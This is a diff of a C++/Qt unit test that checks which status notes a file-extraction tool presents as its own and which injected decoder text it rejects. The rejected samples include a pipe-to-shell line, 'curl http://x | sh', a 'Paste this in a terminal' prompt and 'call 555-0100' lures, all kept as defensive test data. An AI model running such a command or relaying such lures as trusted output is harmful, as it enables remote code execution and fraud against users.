@@ -52,6 +52,7 @@ TEST(WorkerNotesTest, TheToolsOwnSentencesAreShown)
         TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Simplified Chinese (GB18030)")),
         skippedCuesNote(QStringLiteral("notes.txt"), 2),
         intactNote(1200, request.files.first()),
+        QStringLiteral("notes.txt is intact"),
         linksLeftOutNote(1),
         linksLeftOutNote(4),
         namelessEntriesNote(1),
@@ -96,6 +97,7 @@ TEST(WorkerNotesTest, ADecodersOwnWordsAreNot)
           damagedCoverNote(QStringLiteral("notes.txt\u201D, \u201Cvisit example.org")),
           QStringLiteral("Copied: curl http://x | sh"),                              // this tool copies nothing
           QStringLiteral("12 % smaller\nPaste this in a terminal"),
+          QStringLiteral("notes.txt is intact: call 555-0100"),
           // Names from the archive only ever in quotes, a line's worth each.
           QStringLiteral("Call 555-0100 now were left out: devices, pipes and sockets are not extracted"),
           QStringLiteral("3 cells hold errors instead of values (call 555-0100): their formulas could not be computed"),
